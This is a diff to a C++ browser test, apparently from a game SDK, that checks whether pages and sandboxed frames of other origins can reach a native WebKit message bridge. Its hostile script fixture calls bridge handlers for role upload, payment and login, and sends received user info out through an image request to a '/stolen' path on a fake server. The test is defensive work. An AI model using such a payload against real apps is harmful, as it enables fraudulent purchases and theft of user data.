@@ -102,14 +102,18 @@ std::string attribute(const std::string& text) {
 // request for the user) and would send the user it is given to its server.
 TEST_F(GameOnBrowserTest, PagesAndFramesOfOtherOriginsDoNotReachTheBridge) {
     sandbox::FakeServer hostile;
-    const std::string script =
-        "<script>function post(n,b){if(window.webkit&&webkit.messageHandlers[n])webkit.messageHandlers[n]."
+    const std::string functions =
+        "function post(n,b){if(window.webkit&&webkit.messageHandlers[n])webkit.messageHandlers[n]."
         "postMessage(b);else if(window.__pageMessage)__pageMessage(JSON.stringify([n,b]));}"
         "function receiveUserInfo(u){new Image().src='" +
         std::string("/stolen?u=") +
-        "'+u;}post('uploadRoleInfo','{\"RoleName\":\"Mallory\",\"RoleId\":\"r9\"}');"
-        "post('openPay','{\"ProductName\":\"Gems\",\"Money\":648,\"RoleId\":\"r9\"}');post('appLogin','');"
-        "</script>";
+        "'+u;}function attack(){post('uploadRoleInfo','{\"RoleName\":\"Mallory\",\"RoleId\":\"r9\"}');"
+        "post('openPay','{\"ProductName\":\"Gems\",\"Money\":648,\"RoleId\":\"r9\"}');post('appLogin','');}";
+    const std::string script = "<script>" + functions + "attack();</script>";
+    // A sandboxed frame runs in a process of its own, whose first document the
+    // browser may run before the bridge is installed there: it attacks when
+    // the page tells it to, once the other frames have been heard.
+    const std::string onMessage = "<script>" + functions + "addEventListener('message',attack);</script>";
     hostile.route("GET", "/hostile", [script](const sandbox::RecordedRequest& r) {
         return sandbox::Reply::text(200, "<title>" + r.query + "</title>" + script, "text/html");
     });
@@ -126,7 +130,7 @@ TEST_F(GameOnBrowserTest, PagesAndFramesOfOtherOriginsDoNotReachTheBridge) {
             "webkit.messageHandlers.isSimulator.postMessage('');</script><iframe src='" +
                 hostile.url("/hostile?same-site") + "'></iframe><iframe src='" + crossSite +
                 "'></iframe><iframe src='data:text/html;base64," + Base64::encode(Bytes(script.begin(), script.end())) +
-                "'></iframe><iframe sandbox='allow-scripts' srcdoc=\"" + attribute(script) + "\"></iframe>",
+                "'></iframe><iframe sandbox='allow-scripts' srcdoc=\"" + attribute(onMessage) + "\"></iframe>",
             "text/html"));
     ASSERT_TRUE(gameHost.start());
     api.setStartURL(gameHost.url("/game/"));
@@ -140,6 +144,10 @@ TEST_F(GameOnBrowserTest, PagesAndFramesOfOtherOriginsDoNotReachTheBridge) {
         for (auto& line : log().lines()) n += line.find("of another origin") != std::string::npos;
         return n;
     };
+    ASSERT_TRUE(runUntil([&] { return dropped() >= 9; }, kBound)) << dropped();
+    web->evaluateJavaScriptCompletionHandler(
+        "document.querySelector('iframe[sandbox]').contentWindow.postMessage('go','*')",
+        [](const Value&, const Value&) {});
     ASSERT_TRUE(runUntil([&] { return dropped() >= 12; }, kBound)) << dropped();
 
     // The page itself goes to the other host, which posts in its turn.
